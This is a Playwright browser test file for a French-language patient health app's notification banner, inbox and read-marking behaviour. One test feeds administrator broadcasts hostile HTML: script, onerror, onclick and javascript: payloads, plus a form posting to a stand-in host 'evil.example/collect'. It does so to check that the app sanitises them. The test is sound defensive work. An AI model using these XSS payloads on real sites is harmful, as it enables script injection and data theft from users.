import { describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { browserSuite, newPhone, openSignedIn, uniquePhone } from './harness';

const { service, browser, dev } = browserSuite();

// 10 March 2025, 12:00 in Porto-Novo (UTC+1).
const NOW = new Date('2025-03-10T11:00:00.000Z');

interface Message {
  type: string;
  title: string;
  body: string;
  sentAt?: string | null;
  readAt?: string | null;
  measurementKind?: string;
}

async function addMessage(phone: string, message: Message): Promise<{ id: string }> {
  const res = await fetch(`${service.url}/dev/notifications`, {
    method: 'POST',
    headers: { 'content-type': 'application/json' },
    body: JSON.stringify({ phone, ...message }),
  });
  // Fails at the setup step with the service's own text, so a refused message is not mistaken for
  // one the app failed to show.
  if (res.status !== 201) throw new Error(await res.text());
  return (await res.json()) as { id: string };
}

/** A patient signed in on a phone whose clock starts at NOW and runs. */
async function patient(tag: string, messages: Message[] = []) {
  const phone = uniquePhone().international;
  await dev.seedAccount({ phone, email: `${tag}.${Date.now()}@example.bj` });
  // Added one after another before the sign-in, so they belong to the first list the phone reads
  // and arrive in the order of the array.
  for (const m of messages) await addMessage(phone, m);
  const { context, page } = await newPhone(browser);
  // Must come before the app loads, so that the timers it starts are the controlled ones which
  // `runFor` can fire.
  await page.clock.install({ time: NOW });
  await openSignedIn(page, service, dev, phone);
  await page.getByRole('tab', { name: 'Accueil' }).waitFor();
  return { phone, context, page };
}

async function openInbox(page: Page) {
  await page.getByRole('tab', { name: 'Plus' }).click();
  await page.locator('#home-tab-3').getByText('Notifications', { exact: true }).click();
  await page.locator('.nav-layer').getByText('Notifications', { exact: true }).first().waitFor();
}

const banner = (page: Page) => page.getByTestId('notification-banner');

/** One unread message present from the start: its badge shows once the first list is published. */
const SEED: Message = { type: 'measurement_reminder', title: 'Ancien', body: 'déjà là' };

/** Waits until the first list (holding SEED) is published, before the test adds messages. */
async function listFetched(page: Page) {
  await expect
    .poll(() =>
      page
        .locator('.home-nav .count-badge')
        .innerText()
        .catch(() => ''),
    )
    .toBe('1');
}

describe('new-message banner', () => {
  it('a poll that adds two messages raises "2 nouvelles notifications"; the same list again raises none', async () => {
    const { phone, context, page } = await patient('banniere', [SEED]);
    await listFetched(page);
    await page.clock.runFor(30_000);
    await page.waitForTimeout(300);
    expect(await banner(page).count()).toBe(0);

    await addMessage(phone, { type: 'measurement_reminder', title: 'Un', body: 'a' });
    await addMessage(phone, { type: 'insulin_reminder', title: 'Deux', body: 'b' });
    await page.clock.runFor(30_000);
    await banner(page).getByText('2 nouvelles notifications').waitFor();
    expect(
      await banner(page)
        .locator('.inbox-banner-text')
        .evaluate((el) => getComputedStyle(el).color),
    ).toBe('rgb(165, 59, 163)');
    // After 6 seconds it goes by itself.
    await page.clock.runFor(6_100);
    await expect.poll(() => banner(page).count()).toBe(0);
    await context.close();
  });

  it('one new hypoglycaemia alert shows its title and body in #C62828; "Voir" opens the inbox', async () => {
    const { phone, context, page } = await patient('hypo', [SEED]);
    await listFetched(page);
    await addMessage(phone, { type: 'hypoglycemia_alert', title: 'Hypoglycémie', body: 'Prenez du sucre.' });
    await page.clock.runFor(30_000);
    const text = banner(page).locator('.inbox-banner-text');
    await text.waitFor();
    expect(await text.innerText()).toBe('Hypoglycémie\nPrenez du sucre.');
    expect(await text.evaluate((el) => getComputedStyle(el).color)).toBe('rgb(198, 40, 40)');
    expect(
      await banner(page)
        .locator('.inbox-badge')
        .evaluate((el) => getComputedStyle(el).backgroundColor),
    ).toBe('rgb(198, 40, 40)');
    await banner(page).getByRole('button', { name: 'Voir' }).click();
    await page.locator('.nav-layer').getByTestId('notification-tile').first().waitFor();
    expect(await banner(page).count()).toBe(0);
    await context.close();
  });

  it("a newer banner is not hidden by the older banner's timer; an admin broadcast shows its title only", async () => {
    const { phone, context, page } = await patient('diffusion', [SEED]);
    await listFetched(page);
    await addMessage(phone, { type: 'measurement_reminder', title: 'Premier', body: 'x' });
    await page.clock.runFor(30_000);
    await banner(page).getByText('Premier').waitFor();
    await page.clock.runFor(4_000);
    await addMessage(phone, {
      type: 'admin_broadcast',
      title: 'Annonce du centre',
      body: '<p>Le <b>corps</b> HTML</p>',
    });
    await page.clock.runFor(26_000);
    await banner(page).getByText('Annonce du centre').waitFor();
    expect(await banner(page).locator('.inbox-banner-text').innerText()).toBe('Annonce du centre');
    // The first banner's 6 seconds are long past; the second one stays until its own end.
    await page.clock.runFor(4_000);
    expect(await banner(page).count()).toBe(1);
    await page.clock.runFor(2_500);
    await expect.poll(() => banner(page).count()).toBe(0);
    await context.close();
  });

  it('the poll stops in the background and resumes in the foreground', async () => {
    const { context, page } = await patient('arriere-plan', [SEED]);
    await listFetched(page);
    const polls = async () => (await dev.requests()).filter((r) => r.path === '/api/v1/notifications/me').length;
    const setHidden = (hidden: boolean) =>
      page.evaluate((h) => {
        Object.defineProperty(document, 'hidden', { configurable: true, get: () => h });
        Object.defineProperty(document, 'visibilityState', {
          configurable: true,
          get: () => (h ? 'hidden' : 'visible'),
        });
        document.dispatchEvent(new Event('visibilitychange'));
      }, hidden);
    await page.clock.runFor(30_000);
    await expect.poll(polls).toBeGreaterThanOrEqual(2);
    await page.waitForTimeout(300);
    const before = await polls();
    await setHidden(true);
    await page.clock.runFor(120_000);
    await page.waitForTimeout(300);
    expect(await polls()).toBe(before);
    await setHidden(false);
    await page.clock.runFor(30_000);
    await expect.poll(polls).toBeGreaterThan(before);
    await context.close();
  });
});

describe('whole flow', () => {
  it("a low glucose saved in the app brings the service's hypoglycaemia alert into the banner and the badge at once", async () => {
    const phone = uniquePhone().international;
    await dev.seedAccount({ phone, email: `flux.${Date.now()}@example.bj` });
    const { context, page } = await newPhone(browser);
    await openSignedIn(page, service, dev, phone);
    await page.getByRole('button', { name: 'Nouvelle mesure' }).click();
    await page.getByRole('button', { name: 'Glycémie', exact: true }).click();
    await page.getByLabel('GLYCÉMIE (g/L)', { exact: true }).click();
    await page.keyboard.type('0,55');
    await page.getByRole('button', { name: 'Enregistrer la mesure' }).click();
    await page.getByText('Mesure enregistrée', { exact: true }).waitFor();
    // No poll period waited: the save itself refreshed the inbox.
    const text = banner(page).locator('.inbox-banner-text');
    await text.waitFor({ timeout: 10_000 });
    expect(await text.innerText()).toMatch(/^Hypoglycémie\nVotre glycémie de 0.55 g\/L est trop basse\./);
    // The shell lies under the measurement screens (hidden from roles), so its badge is found by its place.
    await expect
      .poll(() =>
        page
          .locator('.home-nav .count-badge')
          .innerText()
          .catch(() => ''),
      )
      .toBe('1');
    await context.close();
  });
});

describe('inbox screen', () => {
  const at = (iso: string) => new Date(iso).toISOString();
  it('sorts newest first with relative times; a message without a sending time is last with an empty time line', async () => {
    const { context, page } = await patient('temps', [
      { type: 'measurement_reminder', title: 'Sans date', body: 'b', sentAt: null },
      { type: 'measurement_reminder', title: 'Huit jours', body: 'b', sentAt: at('2025-03-02T11:00:00Z') },
      { type: 'measurement_reminder', title: 'Hier soir', body: 'b', sentAt: at('2025-03-09T22:10:00Z') },
      { type: 'measurement_reminder', title: 'Trois heures', body: 'b', sentAt: at('2025-03-10T08:00:00Z') },
      { type: 'measurement_reminder', title: '59 minutes', body: 'b', sentAt: at('2025-03-10T10:01:00Z') },
    ]);
    await openInbox(page);
    const tiles = page.getByTestId('notification-tile');
    await expect.poll(() => tiles.count()).toBe(5);
    const rows = await tiles.evaluateAll((els) =>
      els.map((el) => [el.querySelector('.inbox-title')!.textContent, el.querySelector('.inbox-time')!.textContent]),
    );
    expect(rows).toEqual([
      ['59 minutes', 'Il y a 59 min'],
      ['Trois heures', "Aujourd'hui, 09:00"],
      ['Hier soir', 'Hier, 23:10'],
      ['Huit jours', '2 mars 2025'],
      ['Sans date', ''],
    ]);
    await context.close();
  });

  it('gathers a day\'s alerts of one kind under one entry with their count; "Tout marquer comme lu" reads them all', async () => {
    const bp = (title: string, sentAt: string): Message => ({
      type: 'measurement_surveillance',
      title,
      body: 'b',
      sentAt: at(sentAt),
      measurementKind: 'blood_pressure',
    });
    const { phone, context, page } = await patient('groupes', [
      bp('Tension artérielle à surveiller', '2025-03-10T07:00:00Z'),
      bp('Tension artérielle élevée', '2025-03-10T08:00:00Z'),
      bp('Tension artérielle critique', '2025-03-10T09:00:00Z'),
      bp('Hier', '2025-03-09T09:00:00Z'),
      { ...bp('Glycémie à surveiller', '2025-03-10T08:30:00Z'), measurementKind: 'glucose' },
    ]);
    await page.getByRole('tab', { name: 'Plus' }).locator('.count-badge').getByText('5').waitFor();
    await openInbox(page);
    const group = page.getByTestId('notification-group');
    await expect.poll(() => group.count()).toBe(1);
    expect(await group.getAttribute('aria-label')).toBe('Tension artérielle : 3 messages, 3 non lus');
    await group.getByText('Dernier : Tension artérielle critique').waitFor();
    // The group stands where its newest message would; the other kind and the other day stay single.
    const order = await page
      .locator('.inbox-list > article')
      .evaluateAll((els) => els.map((el) => el.getAttribute('aria-label')));
    expect(order).toEqual([
      'Tension artérielle : 3 messages, 3 non lus',
      'Non lue : Glycémie à surveiller',
      'Non lue : Hier',
    ]);
    const head = group.getByRole('button', { name: /Tension artérielle/ });
    expect(await head.getAttribute('aria-expanded')).toBe('false');
    await head.click();
    await expect.poll(() => group.getByTestId('notification-tile').count()).toBe(3);

    await dev.clearRequests();
    await page.getByRole('button', { name: 'Tout marquer comme lu' }).click();
    await expect.poll(() => page.locator('.home-nav .count-badge').count()).toBe(0);
    await expect.poll(() => group.getAttribute('aria-label')).toBe('Tension artérielle : 3 messages');
    expect(await page.getByRole('button', { name: 'Tout marquer comme lu' }).count()).toBe(0);
    expect((await dev.requests()).filter((r) => r.method === 'PATCH').map((r) => r.path)).toEqual([
      '/api/v1/notifications/me/read-all',
    ]);
    const held = (await (
      await fetch(`${service.url}/dev/notifications?phone=${encodeURIComponent(phone)}`)
    ).json()) as { readAt: string | null }[];
    expect(held.every((n) => n.readAt !== null)).toBe(true);
    await context.close();
  });

  it('a message sent at 23:00 two days before, seen at 00:30, is "Il y a 1 jours"', async () => {
    const phone = uniquePhone().international;
    await dev.seedAccount({ phone, email: `nuit.${Date.now()}@example.bj` });
    // This is 23:00 on 7 March in Porto-Novo, seen at 00:30 on the 9th. Two calendar days lie
    // between them but only 25.5 hours, so the label counts whole elapsed days: one.
    await addMessage(phone, { type: 'measurement_reminder', title: 'Nuit', body: 'b', sentAt: '2025-03-07T22:00:00Z' });
    const { context, page } = await newPhone(browser);
    // 9 March 00:30 in Porto-Novo.
    await page.clock.install({ time: new Date('2025-03-08T23:30:00Z') });
    await openSignedIn(page, service, dev, phone);
    await openInbox(page);
    await page.getByText('Il y a 1 jours', { exact: true }).waitFor();
    await context.close();
  });

  it('a tap marks an unread message read and updates the badges; a read "consent_required" opens the consent forms without a request', async () => {
    const { phone, context, page } = await patient('lecture', [
      { type: 'consent_required', title: 'Consentement demandé', body: 'Étude', readAt: at('2025-03-09T10:00:00Z') },
      { type: 'hypotension_alert', title: 'Tension basse', body: 'Asseyez-vous.' },
    ]);
    void phone;
    await page.getByRole('tab', { name: 'Plus' }).locator('.count-badge').getByText('1').waitFor();
    await openInbox(page);
    const unread = page.getByTestId('notification-tile').filter({ hasText: 'Tension basse' });
    expect(await unread.locator('.inbox-title').evaluate((el) => getComputedStyle(el).color)).toBe('rgb(198, 40, 40)');
    // 1 px border and a 0.5 px ring: a 1.5 px edge in the accent colour.
    expect(
      await unread.evaluate((el) => [getComputedStyle(el).borderTopColor, getComputedStyle(el).boxShadow]),
    ).toEqual(['rgb(198, 40, 40)', 'rgb(198, 40, 40) 0px 0px 0px 0.5px']);
    await dev.clearRequests();
    await unread.getByRole('button').click();
    await expect
      .poll(() => unread.locator('.inbox-title').evaluate((el) => getComputedStyle(el).color))
      .not.toBe('rgb(198, 40, 40)');
    expect((await dev.requests()).filter((r) => r.method === 'PATCH').map((r) => r.path)).toHaveLength(1);
    await expect.poll(() => page.locator('.home-nav .count-badge').count()).toBe(0);

    await dev.clearRequests();
    await page.getByTestId('notification-tile').filter({ hasText: 'Consentement demandé' }).getByRole('button').click();
    await page.locator('.nav-layer').last().getByText('Mes consentements').waitFor();
    expect((await dev.requests()).filter((r) => r.method !== 'GET')).toEqual([]);
    await context.close();
  });

  it('a failed mark read shows the message, keeps the message unread, and a consent request still opens the forms', async () => {
    const { context, page } = await patient('echec', [
      { type: 'consent_required', title: 'Consentement demandé', body: 'Étude' },
    ]);
    await openInbox(page);
    await dev.addFault({ method: 'PATCH', path: '/api/v1/notifications/*', mode: 'internal_error', times: 1 });
    await page.getByTestId('notification-tile').getByRole('button').click();
    await page.getByText('Erreur interne du serveur.').waitFor();
    await page.locator('.nav-layer').last().getByText('Mes consentements').waitFor();
    await page.locator('.nav-layer').last().getByRole('button', { name: 'Retour' }).click();
    expect(await page.getByTestId('notification-tile').getAttribute('aria-label')).toBe(
      'Non lue : Consentement demandé',
    );
    await context.close();
  });

  it('shows the empty text, and the failure text with "Réessayer" when nothing is stored', async () => {
    const { context, page } = await patient('vide');
    await openInbox(page);
    await page.getByText("Aucune notification pour l'instant.").waitFor();
    await context.close();

    // Failing from the start: no list was ever fetched, nothing is stored.
    await dev.addFault({ path: '/api/v1/notifications/me', mode: 'html_502', times: 100 });
    try {
      const other = await patient('panne');
      await openInbox(other.page);
      await other.page.getByText('Impossible de charger les notifications.').waitFor();
      await dev.clearFaults();
      await other.page.getByRole('button', { name: 'Réessayer' }).click();
      await other.page.getByText("Aucune notification pour l'instant.").waitFor();
      await other.context.close();
    } finally {
      await dev.clearFaults();
    }
  });
});

describe('administrator broadcast HTML', () => {
  it('renders the text of hostile HTML, runs nothing, loads nothing and opens nothing', async () => {
    const hostile = [
      '<h2>Campagne de dépistage</h2>',
      '<p>Texte <b>important</b> <img src="x" onerror="window.__xss=1;alert(1)"></p>',
      '<script>window.__xss=2;alert(2)</script>',
      '<a href="javascript:window.__xss=3;alert(3)">lien piégé</a>',
      '<iframe src="javascript:alert(4)"></iframe>',
      '<form action="https://evil.example/collect"><input name="q" value="données"><button>Envoyer</button></form>',
      '<p onclick="window.__xss=5">paragraphe</p>',
      '<a href="https://kalivo.example/info">site officiel</a>',
    ].join('');
    const { context, page } = await patient('xss', [{ type: 'admin_broadcast', title: 'Annonce', body: hostile }]);
    await dev.clearRequests();
    const dialogs: string[] = [];
    page.on('dialog', (d) => {
      dialogs.push(d.message());
      void d.dismiss();
    });
    const outside: string[] = [];
    page.on('request', (r) => {
      if (!r.url().startsWith(service.url)) outside.push(r.url());
    });
    await page.evaluate(() => {
      const w = window as unknown as { __opened: string[]; open: (u: string) => unknown };
      w.__opened = [];
      w.open = (u: string) => {
        w.__opened.push(u);
        return {};
      };
    });
    await openInbox(page);
    const html = page.locator('.inbox-html');
    await html.getByText('Campagne de dépistage').waitFor();
    expect(await html.innerText()).toContain('Texte important');
    expect(await html.locator('script, iframe, form, input, button, [onerror], [onclick]').count()).toBe(0);
    await html.getByText('lien piégé').click();
    await html.getByText('paragraphe').click();
    await page.waitForTimeout(300);
    expect(await page.evaluate(() => (window as unknown as { __xss?: number }).__xss)).toBeUndefined();
    expect(await page.evaluate(() => (window as unknown as { __opened: string[] }).__opened)).toEqual([]);
    await html.getByText('site officiel').click();
    await expect
      .poll(() => page.evaluate(() => (window as unknown as { __opened: string[] }).__opened))
      .toEqual(['https://kalivo.example/info']);
    expect(
      await html
        .locator('a')
        .last()
        .evaluate((el) => [getComputedStyle(el).color, getComputedStyle(el).textDecorationLine]),
    ).toEqual(['rgb(165, 59, 163)', 'underline']);
    expect(dialogs).toEqual([]);
    expect(outside.filter((u) => !u.startsWith('data:'))).toEqual([]);
    // The body never reacts to a tap: only the title line marks the message read.
    expect((await dev.requests()).filter((r) => r.method === 'PATCH')).toEqual([]);
    await page.getByTestId('notification-tile').getByRole('button').click();
    await expect.poll(async () => (await dev.requests()).filter((r) => r.method === 'PATCH').length).toBe(1);
    await context.close();
  });

  it('an image without a text alternative is named by the title, a decorative one stays unnamed, a broken one is hidden', async () => {
    const body = [
      '<p>Dépistage gratuit samedi.</p>',
      '<img src="/favicon.png">',
      '<img src="/favicon.png" alt="">',
      '<img src="/favicon.png" alt="Affiche du dépistage">',
      '<img src="/introuvable.png">',
    ].join('');
    const { context, page } = await patient('image', [{ type: 'admin_broadcast', title: 'Journée santé', body }]);
    await openInbox(page);
    const images = page.locator('.inbox-html img');
    await expect.poll(() => images.count()).toBe(4);
    await expect
      .poll(() =>
        images.evaluateAll((imgs) =>
          (imgs as HTMLImageElement[]).map((img) => [img.getAttribute('alt'), img.hidden, img.naturalWidth > 0]),
        ),
      )
      .toEqual([
        ['Journée santé', false, true],
        ['', false, true],
        ['Affiche du dépistage', false, true],
        ['Journée santé', true, false],
      ]);
    expect(await images.last().isVisible()).toBe(false);
    await context.close();
  });

  it('a link the phone cannot open says "Impossible d\'ouvrir ce lien."', async () => {
    const { context, page } = await patient('lien', [
      { type: 'admin_broadcast', title: 'Annonce', body: '<a href="mailto:contact@kalivo.example">écrire</a>' },
    ]);
    await page.evaluate(() => {
      (window as unknown as { open: () => null }).open = () => null;
    });
    await openInbox(page);
    await page.locator('.inbox-html').getByText('écrire').click();
    await page.getByText("Impossible d'ouvrir ce lien.").waitFor();
    await context.close();
  });
});
